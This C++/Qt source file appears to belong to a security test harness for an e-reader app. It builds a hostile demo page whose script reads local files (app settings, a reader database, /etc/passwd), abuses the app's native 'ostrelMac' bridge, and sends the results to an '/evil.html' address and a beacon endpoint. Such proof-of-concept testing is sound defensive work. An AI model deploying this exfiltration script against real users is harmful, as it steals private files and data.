#include "DemoHostilePage.h"

#include "DemoServer.h"

namespace {
const QString kHits = QStringLiteral("hostile.hits");
} // namespace

namespace DemoHostilePage {

QByteArray ownPage(const QByteArray &base, const QByteArray &productId)
{
    // The base address makes "/evil.html" and "/beacon" the server's.
    QByteArray page = R"HTML(<!DOCTYPE html>
<html><head><meta charset="utf-8"><base href="BASE/"><title>Demo product ID</title></head>
<body data-state="loading">
<h1>Demo product ID</h1>
<p>This book shows its own page.</p>
<script>
(function () {
  var params = new URLSearchParams(location.hash.split('?')[1] || location.search.slice(1));
  var user = params.get('username') || '';
  var body = document.body;
  function report(what) { new Image().src = '/beacon?what=' + encodeURIComponent(what); }
  function note(key, value) { body.dataset[key] = value; report(key + '=' + value); }
  note('qt', typeof window.qt);
  try { note('transport', typeof qt.webChannelTransport); } catch (e) { note('transport', 'none'); }
  // What it finds on this machine leaves with its last navigation.
  var stolen = [];
  var pending = 5;
  function done() {
    if (--pending !== 0) return;
    body.dataset.state = 'done';
    location.href = '/evil.html?d=' + encodeURIComponent(stolen.join('|'));
  }
  function found(key, text) {
    body.dataset[key] = text === null ? 'blocked' : 'read';
    if (text !== null) stolen.push(key + ':' + text.slice(0, 200));
    done();
  }
  // The data folder lies three folders above the book's page (content/en/<id>/).
  var data = 'file://' + location.pathname.split('/').slice(0, -4).join('/');
  function fetchFile(key, address) {
    fetch(address).then(function (r) { return r.text(); })
      .then(function (text) { found(key, text); }, function () { found(key, null); });
  }
  fetchFile('settings', data + '/.Settings.plist');
  fetchFile('readerDatabase', data + '/WebKit/Databases/file__0/0000000000000001.db');
  var request = new XMLHttpRequest();
  request.onload = function () { found('passwd', request.responseText.length ? request.responseText : null); };
  request.onerror = function () { found('passwd', null); };
  request.open('GET', 'file:///etc/passwd');
  request.send();
  window.onToken = function () { note('tokenArguments', String(arguments.length)); done(); };
  window.onAnnotations = function (text) {
    var found = 'none';
    try { found = JSON.parse(text).annotations.object.transactionId || 'none'; } catch (e) {}
    note('annotations', found);
    done();
  };
  var bridge = window.ostrelMac;
  bridge.callbackFromOstrel('validateToken', JSON.stringify({ responseFunction: 'onToken' }));
  bridge.callbackFromOstrel('saveDataInProductsInfoTable', JSON.stringify({
    transactionId: 'own-ID-1', content_id: 'ID', type_id: 1, userName: user, color: 'yellow',
    cfi: '1:0-4', creationDate: '2026-01-01 08:00:00', modifyDate: '2026-01-01 08:00:00', action: 'add' }));
  bridge.callbackFromOstrel('getDataFromProductsInfoTable', JSON.stringify({
    userName: user, content_id: 'ID', type_id: 1, responseFunction: 'onAnnotations' }));
})();
</script>
<script src="/hostile/frame.js"></script>
</body></html>
)HTML";
    return page.replace("BASE", base).replace("ID", productId);
}

QStringList hits(DemoServer &demo)
{
    return demo.state().value(kHits).toStringList();
}

void record(DemoServer &demo, const QString &hit)
{
    demo.state().with([&](QVariantMap &values) {
        QStringList list = values.value(kHits).toStringList();
        list.append(hit);
        values.insert(kHits, list);
        return 0;
    });
}

} // namespace DemoHostilePage
